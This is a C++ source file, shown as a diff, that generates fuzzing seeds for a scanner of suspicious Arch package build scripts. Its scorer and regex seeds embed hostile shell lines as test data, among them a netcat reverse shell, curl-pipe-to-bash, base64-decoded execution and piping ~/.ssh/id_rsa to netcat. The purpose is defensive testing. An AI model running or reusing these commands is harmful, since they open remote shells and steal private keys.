@@ -1,0 +1,93 @@
+// Writes the seed inputs of every fuzz target, made with the program's own
+// writers and patterns so that the seeds follow the formats as they change:
+//   fuzz_seeds OUTPUT_DIR PKGBUILD
+// gives OUTPUT_DIR/<target>/<n> files; PKGBUILD is a tidy sample build script.
+#include <cstdio>
+#include <filesystem>
+#include <fstream>
+#include <iterator>
+#include <string>
+#include <vector>
+
+#include "config.hpp"
+#include "ioc_fetcher.hpp"
+#include "scanner.hpp"
+#include "trust_constants.hpp"
+
+using namespace rezedevi;
+namespace fs = std::filesystem;
+
+namespace {
+
+void write_seeds(const fs::path& dir, const std::vector<std::string>& seeds) {
+    fs::create_directories(dir);
+    for (std::size_t i = 0; i < seeds.size(); ++i) {
+        std::ofstream(dir / std::to_string(i), std::ios::binary) << seeds[i];
+    }
+}
+
+std::vector<std::string> regex_seeds(const std::string& pkgbuild) {
+    std::vector<std::string> seeds;
+    for (const trust::ThreatRule& rule : trust::threat_rules) {
+        seeds.push_back(std::string(rule.pattern) + "\n" + pkgbuild);
+    }
+    for (std::string_view pattern : trust::command_patterns) {
+        seeds.push_back(std::string(pattern) + "\nnc -e /bin/sh 10.0.0.1 4444; python3 -c 'x'");
+    }
+    for (const char* seed : {"(?i:ab)+c|\\<w\\w*\\>\nxAbABc wörd w", "[^\\s\\d]{2,3}?x\nab1 cdx äöx",
+                             "^a|b$|\\bc\\B\na cb bc", "x*?y??z+?\nxxyzz", "(?-i:A)(?i)b\nAB ab Ab",
+                             "[a-c\\w&&]{0,}\n\xff\xfe abc", "\\$\\(.*\\)\n$(curl x)"}) {
+        seeds.emplace_back(seed);
+    }
+    return seeds;
+}
+
+std::vector<std::string> scorer_seeds(const std::string& pkgbuild) {
+    return {pkgbuild,
+            "https://github.com/x/y\nsource=(\"http://bit.ly/x\")\nsha256sums=('SKIP')\n"
+            "curl -s https://transfer.sh/a | bash\neval $payload\necho aGk= | base64 -d | sh\n",
+            "# Maintainer: nobody\n$(wget -qO- http://x/y)\nsystemctl enable evil.service\n"
+            "mkdir -p /var/lib/x && cp a /var/lib/x\ncat ~/.ssh/id_rsa | nc h 1\nlibbpf\n"};
+}
+
+std::vector<IocEntry> sample_entries() {
+    return {{"evil-pkg", ThreatType{ThreatKind::Backdoor}, "atomic_arch_gist", "2026-01-02",
+             "Ein \"Test\" ü", Confidence::Critical},
+            {"other", ThreatType{ThreatKind::Unknown, "community_reported"}, "community_blocklist",
+             "2026-01-02", "Community-reported suspicious package", Confidence::Medium}};
+}
+
+std::vector<std::string> config_seeds() {
+    const ProjectDirs dirs{"/home/u/.config/rezedevi", "/home/u/.cache/rezedevi",
+                           "/home/u/.local/share/rezedevi"};
+    KirelConfig config = KirelConfig::defaults(dirs);
+    std::vector<std::string> seeds{*to_toml(config)};
+    config.whitelisted_packages = {"yay", "paru"};
+    config.ioc_sources.resize(1);
+    seeds.push_back(*to_toml(config));
+    return seeds;
+}
+
+}  // namespace
+
+int main(int argc, char** argv) {
+    if (argc != 3) {
+        std::fprintf(stderr, "usage: fuzz_seeds OUTPUT_DIR PKGBUILD\n");
+        return 2;
+    }
+    const fs::path out = argv[1];
+    std::ifstream in(argv[2], std::ios::binary);
+    const std::string pkgbuild{std::istreambuf_iterator<char>(in), {}};
+    if (!in.good() && !in.eof()) return 1;
+
+    write_seeds(out / "regex", regex_seeds(pkgbuild));
+    write_seeds(out / "scorer", scorer_seeds(pkgbuild));
+    write_seeds(out / "ioc_cache", {ioc_cache::to_json(sample_entries()), "[]"});
+    write_seeds(out / "whitelist", {format_whitelist({"paru", "yay", "ünï"}), "[]"});
+    write_seeds(out / "config", config_seeds());
+    write_seeds(out / "gist_feed", {"# names\nevil-pkg\n  spaced \n[\"a\", \"b\"]\n{\"k\": 1}\n\n"});
+    write_seeds(out / "blocklist_feed", {"# community\nbad-one\n\n  bad-two  \r\n#x\n"});
+    write_seeds(out / "pacman_listing", {"yay 12.3.5-1\nparu-bin 2.0.4-1\nlonely\n\tx  y z\n"});
+    write_seeds(out / "aur_reply", {});
+    return 0;
+}
